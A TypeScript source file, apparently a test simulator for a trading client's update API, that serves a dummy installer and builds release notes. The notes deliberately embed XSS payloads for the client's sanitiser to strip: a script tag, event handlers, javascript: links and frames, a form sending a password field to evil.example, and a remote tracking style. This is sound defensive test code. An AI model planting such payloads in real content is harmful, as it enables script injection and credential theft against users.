import type { ServerResponse } from 'node:http'
import type { ApiRouter } from './api'
import { fail, ok } from './http'

/** Where the simulator serves the installer of the newest client. */
export const INSTALLER_PATH = '/downloads/corvane-setup.exe'
/** Large enough that a download arrives in several chunks and reports progress more than once. */
export const INSTALLER_SIZE = 512 * 1024

/** Dotted version numbers compared part by part; a missing part counts as 0. */
export function compareVersions(a: string, b: string): number {
  const pa = a.split('.').map(Number)
  const pb = b.split('.').map(Number)
  for (let i = 0; i < Math.max(pa.length, pb.length); i++) {
    const d = (pa[i] ?? 0) - (pb[i] ?? 0)
    if (d !== 0) return Math.sign(d)
  }
  return 0
}

const VERSION = /^\d{1,6}(\.\d{1,6}){0,3}$/

/**
 * Release notes as the platform's editors write them: formatting, a link, and the kind of thing a
 * sanitiser has to take out before the client may show it (a script, event handlers, a
 * javascript: link, a frame, a form, a style that loads a remote image). `window.__notesRan`
 * becomes set if any of them runs.
 */
function releaseNotes(version: string, pageBase: string, extra: string): string {
  return [
    `<p><strong>${version}</strong> 更新内容：</p>`,
    '<ol>',
    '<li>持仓与账户资金刷新更及时</li>',
    '<li>优化转账流程，支持钱包与交易账户互转</li>',
    '<li style="color: #e5a23c">修复若干已知问题，提升稳定性</li>',
    '</ol>',
    `<p><a href="${pageBase}/pages/desktop-download">查看完整更新说明</a></p>`,
    '<script>window.__notesRan = "script"</script>',
    '<img src="x" onerror="window.__notesRan = \'onerror\'">',
    '<p onclick="window.__notesRan = \'onclick\'" onmouseover="window.__notesRan = \'hover\'">感谢您的支持</p>',
    '<a href="javascript:window.__notesRan=\'link\'">立即体验</a>',
    '<iframe src="javascript:parent.__notesRan=\'frame\'"></iframe>',
    '<form action="https://evil.example/steal"><input name="pwd"></form>',
    '<div style="background: url(https://evil.example/track.png)">&nbsp;</div>',
    extra,
  ].join('')
}

/** The version check of the desktop client and the address of its installer. */
export function registerUpdateOperations(router: ApiRouter): ApiRouter {
  router.route('fetchUpdateInfo', ({ params, ctx }) => {
    if (params.client_type !== 'pc') return fail(1, '客户端类型错误')
    const version = typeof params.version === 'string' ? params.version.trim() : ''
    if (!VERSION.test(version)) return fail(1, '版本号格式错误')
    const latest = ctx.state.latestClientVersion
    const older = compareVersions(version, latest) < 0
    return ok({
      need_update: older ? 1 : 0,
      version_name: latest,
      update_info: older ? releaseNotes(latest, ctx.urls?.api ?? '', ctx.state.extraReleaseNotes) : '',
    })
  })

  router.route('fetchDownloadUrl', ({ ctx }) =>
    ok({ download_url: `${ctx.urls?.api ?? ''}${INSTALLER_PATH}` }),
  )

  return router
}

let installer: Buffer | undefined

/** Stand-in installer bytes: an "MZ" header, then a fixed pattern. Never a real program. */
function installerBytes(): Buffer {
  if (installer) return installer
  const b = Buffer.alloc(INSTALLER_SIZE)
  for (let i = 0; i < b.length; i++) b[i] = (i * 31 + 7) & 0xff
  b.write('MZ', 0, 'latin1')
  installer = b
  return b
}

export function serveInstaller(res: ServerResponse): void {
  const body = installerBytes()
  res.writeHead(200, {
    'Content-Type': 'application/octet-stream',
    'Content-Length': body.length,
    'Cache-Control': 'no-store',
  })
  res.end(body)
}
